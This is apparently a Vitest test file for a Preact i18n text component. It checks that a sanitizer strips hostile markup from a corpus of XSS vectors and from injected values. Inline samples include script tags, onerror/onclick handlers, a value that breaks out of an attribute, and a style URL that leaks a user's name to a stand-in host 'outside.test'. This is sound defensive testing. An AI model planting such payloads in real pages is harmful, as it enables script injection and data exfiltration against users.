// @vitest-environment jsdom
// Hostile texts through the whole text path: resolver, gradient rewrite, sanitizer, element.
// The corpus is DOMPurify's public vector list (Apache-2.0, licence beside it).
import { cleanup, render, waitFor } from '@testing-library/preact';
import type { ReactElement } from 'react';
import { ALLOWED_MARKUP, loadMarkup } from '../../i18n';
import corpus from './fixtures/xss-vectors-dompurify.json';
import { sanitizeText } from '../../i18n/text/sanitize';
import { monthly, renderInContexts, yearlyTrial } from '../../contexts/testContexts';
import { Text } from './Text';
import { TextWithMacros } from './TextWithMacros';
import { TextElement } from '../../i18n';
import type { TextProp } from '../../i18n';

const allowed = new Set(ALLOWED_MARKUP);
const SCRIPT_URL = /^\s*(javascript|vbscript|data|livescript)\s*:/i;
const URL_ATTRIBUTES = new Set([
  'href',
  'src',
  'xlink:href',
  'action',
  'formaction',
  'srcdoc',
  'background',
  'poster',
]);

/** What is wrong with the drawn text, if anything. */
function problemsOf(root: Element): string[] {
  const problems: string[] = [];
  for (const element of root.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase();
    if (!allowed.has(tag)) problems.push(`tag ${tag}`);
    for (const { name, value } of element.attributes) {
      if (/^on/i.test(name)) problems.push(`handler ${name}`);
      if (URL_ATTRIBUTES.has(name.toLowerCase()) && SCRIPT_URL.test(value))
        problems.push(`script url in ${name}`);
      if (name === 'style' && /expression\s*\(|javascript:|vbscript:/i.test(value))
        problems.push('script in style');
    }
  }
  return problems;
}

const paths: [string, (payload: string) => TextProp][] = [
  ['a literal text', (payload) => payload],
  [
    'a label value',
    (payload) => ({ i18nKey: 'labels.pricePerMonthA11y.text', values: { price: payload } }),
  ],
  ['a block translation', (payload) => ({ translations: { en: payload } })],
];

describe('hostile texts', () => {
  const alert = vi.fn();
  beforeAll(async () => {
    vi.stubGlobal('alert', alert);
    // Hostile texts are no simple markup: the full renderer must be in, as on a screen that waits.
    await loadMarkup();
  });
  afterAll(() => vi.unstubAllGlobals());

  it('come with the whole corpus', () => {
    expect(corpus.payloads.length).toBeGreaterThanOrEqual(223);
  });

  it.each(paths)('draw only allowed markup through %s', async (_, textOf) => {
    const found: string[] = [];
    for (const [index, payload] of corpus.payloads.entries()) {
      for (const highlightTheme of ['none', 'premium-gradient'] as const) {
        renderInContexts(
          <Text id="hostile" text={textOf(payload)} highlightTheme={highlightTheme} />,
        );
        await Promise.resolve();
        const element = document.getElementById('hostile');
        if (element)
          found.push(
            ...problemsOf(element).map((problem) => `#${index} ${highlightTheme}: ${problem}`),
          );
        cleanup();
      }
    }
    expect(found).toEqual([]);
    expect(alert).not.toHaveBeenCalled();
    expect(document.querySelector('script, iframe, object, embed')).toBeNull();
  });

  it('sanitize to a fixed point', () => {
    const unstable = corpus.payloads.filter((payload) => {
      const once = sanitizeText(payload);
      return sanitizeText(once) !== once;
    });
    expect(unstable).toEqual([]);
  });

  it('lose a script tag but keep the allowed markup around it', () => {
    render(
      <TextElement text={'<b>Hi</b><script>alert(1)</script><img src=x onerror="alert(1)">'} />,
    );
    expect(document.body.querySelector('p')!.innerHTML).toBe('<span><b>Hi</b></span>');
  });
});

describe('values put into a text', () => {
  beforeAll(() => loadMarkup());
  const leak = `<span class="note" style="background-image:url('http://outside.test/leak?name={{n}}')">Hi {{n}}</span>`;
  const name = `Ann" onclick="alert(1)"><img src=x onerror=alert(1)> & 'Bo'`;
  const products = [yearlyTrial, monthly];

  it.each<[string, ReactElement]>([
    [
      'a block translation',
      <Text id="t" text={{ translations: { en: leak }, values: { n: '{{GET userName}}' } }} />,
    ],
    [
      'a catalog label',
      <Text id="t" text={{ i18nKey: 'labels.pricePerMonthA11y.text', values: { price: name } }} />,
    ],
    [
      'a macro of the older block',
      <TextWithMacros id="t" text={leak.replaceAll('{{n}}', '{{GET userName}}')} />,
    ],
  ])('stay text through %s, and no style is kept', async (_, block) => {
    renderInContexts(block, { products, clientContext: { userName: name } });
    const element = await waitFor(() => {
      const found = document.getElementById('t');
      expect(found?.textContent).toContain(
        `Ann" onclick="alert(1)"><img src=x onerror=alert(1)> & 'Bo'`,
      );
      return found!;
    });
    expect(element.querySelector('img, [style], [onclick]')).toBeNull();
    expect(problemsOf(element)).toEqual([]);
  });

  it('stay one class inside an attribute', async () => {
    renderInContexts(
      <Text
        id="t"
        text={{ translations: { en: '<span class="{{n}}">Hi</span>' }, values: { n: name } }}
      />,
    );
    const span = await waitFor(() => document.querySelector('#t span span')!);
    expect([...span.attributes].map(({ name, value }) => [name, value])).toEqual([['class', name]]);
  });

  it('keep the class of the markup around them', async () => {
    renderInContexts(<Text id="t" text={{ translations: { en: leak }, values: { n: 'Ann' } }} />);
    await waitFor(() => expect(document.querySelector('#t span.note')).toHaveTextContent('Hi Ann'));
  });
});

describe('attributes of the markup', () => {
  it('keep only class', () => {
    expect(
      sanitizeText(
        '<span class="a" style="color:red" data-animation-path="x.json" aria-label="y" id="z" title="t">x</span>',
      ),
    ).toBe('<span class="a">x</span>');
  });
});
